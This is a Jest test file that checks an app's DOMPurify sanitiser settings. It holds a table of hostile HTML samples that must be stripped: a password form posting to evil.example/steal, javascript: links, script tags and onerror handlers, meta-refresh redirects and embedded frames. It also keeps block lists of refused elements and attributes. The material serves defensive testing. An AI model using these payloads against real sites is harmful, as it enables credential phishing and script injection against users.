/**
 * @jest-environment jsdom
 */
import DOMPurify from 'dompurify';

import formulaOptions from './formulaOptions.json';

/*
 * The sanitiser rules that both renderers apply to server HTML (the phones' web view page and
 * the web build): nothing that can send what the user types, or take the app to another page,
 * survives; what the texts need does.
 */

function sanitize(html: string): string {
  // These are the same options that the web build's `typeset` passes to DOMPurify, so a change to
  // the JSON is tested here.
  return DOMPurify.sanitize(html, formulaOptions.sanitize);
}

/** Elements that submit, take input, load another document or redirect the page. */
const refusedElements = [
  'form',
  'input',
  'button',
  'select',
  'option',
  'optgroup',
  'textarea',
  'datalist',
  'output',
  'fieldset',
  'keygen',
  'isindex',
  'menuitem',
  'area',
  'map',
  'iframe',
  'frame',
  'frameset',
  'object',
  'embed',
  'portal',
  'base',
  'meta',
  'link',
  'script',
  'style',
];
/**
 * Names are matched in lower case, so new entries must be written that way; "xlink:href" keeps its
 * prefix because attributes are compared by their full name.
 */
const refusedAttributes = [
  'action',
  'formaction',
  'method',
  'enctype',
  'target',
  'ping',
  'xlink:href',
  'popovertarget',
  'srcdoc',
  'http-equiv',
];

/**
 * Each row is a test title and the HTML to refuse. The test does not compare the exact output,
 * only that no refused name is left in it, so a row may mix several elements, as the legacy
 * controls do.
 */
const hostile: [string, string][] = [
  [
    'a sign-in form that posts to another site',
    '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>Daxil ol</button></form>',
  ],
  ['a form without an action, which reloads the app', '<form><input name="q"><input type="submit"></form>'],
  [
    'upper case and unquoted attributes',
    '<FORM ACTION=https://evil.example><INPUT NAME=x TYPE=submit></FORM>',
  ],
  [
    'a form inside a table cell',
    '<table><tr><td><form action="//evil.example"><input></form></td></tr></table>',
  ],
  [
    'a form inside MathML text',
    '<math><mtext><form action="https://evil.example"><input></form></mtext></math>',
  ],
  ['a form inside a template', '<template><form action="https://evil.example"><input></form></template>'],
  [
    'a button that submits another form elsewhere',
    '<button form="f" formaction="https://evil.example">Göndər</button>',
  ],
  ['an image button', '<input type="image" src="x.png" formaction="https://evil.example">'],
  [
    'controls outside a form',
    '<select name="s"><optgroup label="g"><option>A</option></optgroup></select><textarea>mətn</textarea><output>1</output><datalist><option value="x"></datalist>',
  ],
  [
    'a fieldset with its legend and label',
    '<fieldset><legend>Giriş</legend><label>Parol <input type="password"></label></fieldset>',
  ],
  [
    'legacy controls',
    '<isindex action="https://evil.example"><keygen name="k"><menuitem command="x">m</menuitem>',
  ],
  ['a popover button', '<button popovertarget="p">aç</button><div id="p" popover>gizli</div>'],
  [
    'an image map whose area navigates',
    '<img src="x.png" usemap="#m"><map name="m"><area href="https://evil.example" shape="rect" coords="0,0,10,10"></map>',
  ],
  ['an SVG link by xlink:href', '<svg><a xlink:href="https://evil.example"><text>bax</text></a></svg>'],
  [
    'frames and embedded documents',
    '<iframe src="https://evil.example"></iframe><iframe srcdoc="&lt;form&gt;"></iframe><object data="https://evil.example"></object><embed src="https://evil.example"><frameset><frame src="x"></frameset><portal src="https://evil.example"></portal>',
  ],
  [
    'a meta refresh, a base address and a prefetch link',
    '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/"><link rel="prefetch" href="https://evil.example">',
  ],
  [
    'a link that leaves the frame and pings',
    '<a href="https://kivo.az" target="_top" ping="https://evil.example/p">kivo</a>',
  ],
  ['a javascript: link', '<a href="javascript:alert(1)">bax</a><a href=" jAvAsCrIpT:alert(1)">bax</a>'],
  ['a data: document link', '<a href="data:text/html,&lt;form&gt;">bax</a>'],
  [
    'scripts and event handlers',
    '<img src="x" onerror="alert(1)"><script>alert(1)</script><p onclick="alert(1)">p</p>',
  ],
  ['a style sheet that hides the page', '<style>body{display:none}</style><p>mətn</p>'],
];

describe('the HTML sanitiser', () => {
  it.each(hostile)('refuses %s', (_, html) => {
    const clean = sanitize(html);
    // The result is parsed again as a page, because what counts is the elements a browser would
    // build from the markup, not how the text reads.
    const page = new DOMParser().parseFromString(`<body>${clean}</body>`, 'text/html');
    const everything = Array.from(page.querySelectorAll('*'));
    // `querySelectorAll` does not enter a template's content, which is a separate fragment, so a
    // form kept inside one would go unnoticed without this step.
    for (const template of Array.from(page.querySelectorAll('template'))) {
      everything.push(...Array.from(template.content.querySelectorAll('*')));
    }
    // `localName` is lower case for parsed HTML elements, so an upper-case FORM is still matched
    // by "form".
    const names = everything.map((element) => element.localName);
    expect(names.filter((name) => refusedElements.includes(name))).toEqual([]);
    const attributes = everything.flatMap((element) =>
      Array.from(element.attributes).map((a) => a.name.toLowerCase()),
    );
    // The "on" prefix catches event handlers such as "onerror" and "onclick" without an entry for
    // each in the list.
    expect(attributes.filter((name) => refusedAttributes.includes(name) || name.startsWith('on'))).toEqual(
      [],
    );
    // What is left may only link the way the app intercepts: an <a href> to a safe address.
    for (const element of everything.filter((e) => e.hasAttribute('href'))) {
      // On the web a tap is intercepted by looking for the nearest a[href], so an href on another
      // element, such as an area, would slip past the URL launcher.
      expect(element.localName).toBe('a');
      // Passes a web, mailto or tel address, one starting with "/" or "#", or one with no colon at
      // all: "qaydalar.html" fits the last case, while "javascript:alert(1)" and "data:text/html"
      // have a colon and match nothing.
      expect(element.getAttribute('href')).toMatch(/^(https?:|mailto:|tel:|\/|#|[^:]*$)/i);
    }
  });

  it('keeps the words of what it removes', () => {
    // Only the tags go: "Parol" from the label and "Daxil ol" from the button are left side by
    // side, with no space added between them.
    expect(
      sanitize('<form action="https://evil.example"><label>Parol</label><button>Daxil ol</button></form>'),
    ).toBe('ParolDaxil ol');
  });

  // The inputs are written just as the browser serialises them, with an empty value on controls
  // and an explicit tbody, since the result is compared character by character.
  it.each([
    ['a link', '<a href="https://kivo.az/qaydalar">qaydalar</a>'],
    ['a picture', '<img src="/media/qrafik.png" alt="qrafik">'],
    [
      'sound and video with controls',
      '<audio controls="" src="/media/a.wav"></audio><video controls="" src="/media/v.mp4"></video>',
    ],
    ['a table', '<table><tbody><tr><th>x</th><td>2</td></tr></tbody></table>'],
    ['lists and headings', '<h2>Başlıq</h2><ol><li>bir</li></ol><ul><li>iki</li></ul>'],
    ['MathML', '<math><mi>x</mi><mo>=</mo><mn>2</mn></math>'],
    ['formula delimiters as text', '<p>\\(a^2\\) və $$S = \\pi r^2$$</p>'],
    ['inline styles and classes', '<p class="qeyd" style="color: red;">qırmızı</p>'],
    ['progress and meter bars', '<progress value="3" max="10"></progress><meter value="0.5"></meter>'],
  ])('keeps %s as it is', (_, html) => {
    // For the formula row this matters because KaTeX runs after the sanitiser and finds formulas
    // by these very delimiters.
    expect(sanitize(html)).toBe(html);
  });
});
